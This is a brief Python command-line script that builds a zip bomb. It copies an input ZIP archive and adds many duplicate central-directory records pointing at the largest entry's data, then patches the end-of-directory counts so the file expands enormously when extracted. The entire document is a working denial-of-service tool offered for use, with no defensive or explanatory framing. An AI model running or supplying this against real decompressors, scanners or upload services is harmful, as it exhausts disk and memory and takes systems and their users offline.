#!/usr/bin/env python3
"""zip-bomb.py IN OUT [COPIES]: copies a ZIP archive with COPIES (default 63)
more central records that all point at its largest entry's local header and
data, the layout that lets a few kilobytes unpack into gigabytes."""
import struct
import sys
import zipfile

data = open(sys.argv[1], "rb").read()
copies = int(sys.argv[3]) if len(sys.argv) > 3 else 63
entry = max(zipfile.ZipFile(sys.argv[1]).infolist(), key=lambda e: e.compress_size)
end = data.rindex(b"PK\x05\x06")
count, size, offset = struct.unpack_from("<HII", data, end + 10)
central = data[offset:offset + size]
at = 0
while True:
    name_len, extra_len, comment_len = struct.unpack_from("<HHH", central, at + 28)
    length = 46 + name_len + extra_len + comment_len
    if struct.unpack_from("<I", central, at + 42)[0] == entry.header_offset:
        record = central[at:at + length]
        break
    at += length
record_end = bytearray(data[end:])
struct.pack_into("<HHI", record_end, 8, count + copies, count + copies, size + copies * len(record))
open(sys.argv[2], "wb").write(data[:offset + size] + record * copies + bytes(record_end))
